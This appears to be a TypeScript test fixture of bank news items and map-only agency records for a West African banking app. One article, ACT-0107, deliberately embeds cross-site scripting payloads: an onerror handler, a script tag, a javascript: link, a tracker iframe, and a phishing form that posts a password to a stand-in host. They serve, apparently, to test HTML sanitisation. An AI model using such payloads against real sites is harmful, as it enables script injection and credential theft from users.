// The institutions' news and the agencies the customer-service map adds to the reference agencies. The news
// articles are HTML as the bank's back office writes it, one of them with what a hostile editor could slip in.
import { institutions } from './fixture';
import type { AgencyFixture, InstitutionFixture } from './fixture_types';

export interface NewsFixture {
  id: string;
  type: { id: string; label: string };
  institution: InstitutionFixture;
  title: string;
  summary: string;
  /** The article's HTML. */
  html: string;
  /** The picture's file name below "/images/"; null for an item without picture. */
  image: string | null;
  link: string;
  /** ISO 8601, local time of the bank. */
  publishedAt: string;
}

const types = {
  announcement: { id: '1', label: 'Annonce' },
  product: { id: '2', label: 'Produit' },
  event: { id: '3', label: 'Événement' },
};

/** Every item of every institution, newest first. */
export const newsItems: readonly NewsFixture[] = [
  {
    id: 'ACT-0107',
    type: types.product,
    institution: institutions.tolvek,
    title: 'Nouveau crédit scolaire à taux réduit',
    summary: 'Financez la rentrée de vos enfants avec un crédit remboursable en dix mois.',
    html:
      '<h2>Crédit rentrée</h2><p>Jusqu’à <strong>500 000 FCFA</strong> remboursables en 10 mois, ' +
      'sans frais de dossier jusqu’au 30 janvier.</p>' +
      '<p><img src="x" onerror="window.__newsHacked = true"> Voir les ' +
      '<a href="https://tolvek.example/credit-rentree" target="_blank">conditions</a> ou écrire à ' +
      '<a href="mailto:credit@tolvek.example">credit@tolvek.example</a>.</p>' +
      '<script>window.__newsHacked = true</script>' +
      '<iframe src="https://tracker.example/frame"></iframe>' +
      '<form action="https://phishing.example/steal"><input name="passe"><button>Valider</button></form>' +
      '<p><a href="javascript:window.__newsHacked = true">Gagnez un cadeau</a></p>',
    image: 'news_credit_scolaire.png',
    link: 'actualites/',
    publishedAt: '2026-12-28T09:30:00',
  },
  {
    id: 'ACT-0105',
    type: types.event,
    institution: institutions.nemba,
    title: 'Journée portes ouvertes à Cocody',
    summary: 'Rencontrez nos conseillers le samedi 9 janvier de 9 h à 16 h.',
    html:
      '<p>Nos conseillers vous accueillent à l’<em>Agence Cocody</em> pour présenter l’épargne ' +
      'logement et le mobile banking.</p><ul><li>Ouverture de compte sur place</li>' +
      '<li>Démonstration de l’application</li></ul><p>Renseignements : ' +
      '<a href="tel:+2252722440101">27 22 44 01 01</a></p>',
    image: 'news_portes_ouvertes.png',
    link: 'actualites/',
    publishedAt: '2026-12-20T15:00:00',
  },
  {
    id: 'ACT-0102',
    type: types.announcement,
    institution: institutions.tolvek,
    title: 'Fermeture exceptionnelle le 1er janvier',
    summary: 'Toutes les agences seront fermées ; les services mobiles restent disponibles.',
    html:
      '<p>Les agences fermeront le <strong>1er janvier</strong>. Les virements et les retraits ' +
      'mobile money restent disponibles dans l’application.</p><p>Plus d’informations sur ' +
      '<a href="www.tolvek.example/agences">www.tolvek.example/agences</a>.</p>',
    image: null,
    link: 'actualites/',
    publishedAt: '2026-12-15T08:00:00',
  },
  {
    id: 'ACT-0098',
    type: types.product,
    institution: institutions.tolvek,
    title: 'Épargne Avenir : 4,5 % par an',
    summary: 'Un compte d’épargne bloquée pour préparer vos projets, dès 5 000 FCFA par mois.',
    html:
      '<p>Le compte <strong>Épargne Avenir</strong> rapporte 4,5 % par an, intérêts versés chaque ' +
      'trimestre.</p><table><tr><th>Durée</th><th>Taux</th></tr><tr><td>12 mois</td><td>4,5 %</td></tr>' +
      '</table>',
    image: 'news_epargne_avenir.png',
    link: 'actualites/',
    publishedAt: '2026-11-30T10:45:00',
  },
];

/** The news pictures the bank serves. */
export const newsImageNames: readonly string[] = newsItems.flatMap((item) =>
  item.image ? [item.image] : [],
);

/** Agencies that only the customer-service map lists; one has no coordinates yet. */
export const mapOnlyAgencies: readonly AgencyFixture[] = [
  {
    code: 'TLV-003',
    creditAgentCode: '',
    sigCode: 'SIG-TLV-003',
    name: 'Agence Saint-Louis',
    email: 'saintlouis@tolvek.example',
    phone: '+221339610303',
    city: 'Saint-Louis',
    latitude: '16.0326',
    longitude: '-16.4818',
    institution: institutions.tolvek,
  },
  {
    code: 'TLV-004',
    creditAgentCode: '',
    sigCode: 'SIG-TLV-004',
    name: 'Agence Kaolack',
    email: '',
    phone: '',
    city: 'Kaolack',
    latitude: '',
    longitude: '',
    institution: institutions.tolvek,
  },
  {
    code: 'NMB-02',
    creditAgentCode: '',
    sigCode: 'SIG-NMB-02',
    name: 'Agence Yopougon',
    email: 'yopougon@nemba.example',
    phone: '+2252723450202',
    city: 'Abidjan',
    latitude: '5.3364',
    longitude: '-4.0894',
    institution: institutions.nemba,
  },
];

/** The agencies the map shows for an institution: the reference ones, then those only the map lists. */
export function mapAgenciesOf(reference: readonly AgencyFixture[], institution: string): AgencyFixture[] {
  return [...reference, ...mapOnlyAgencies].filter((agency) => agency.institution.code === institution);
}
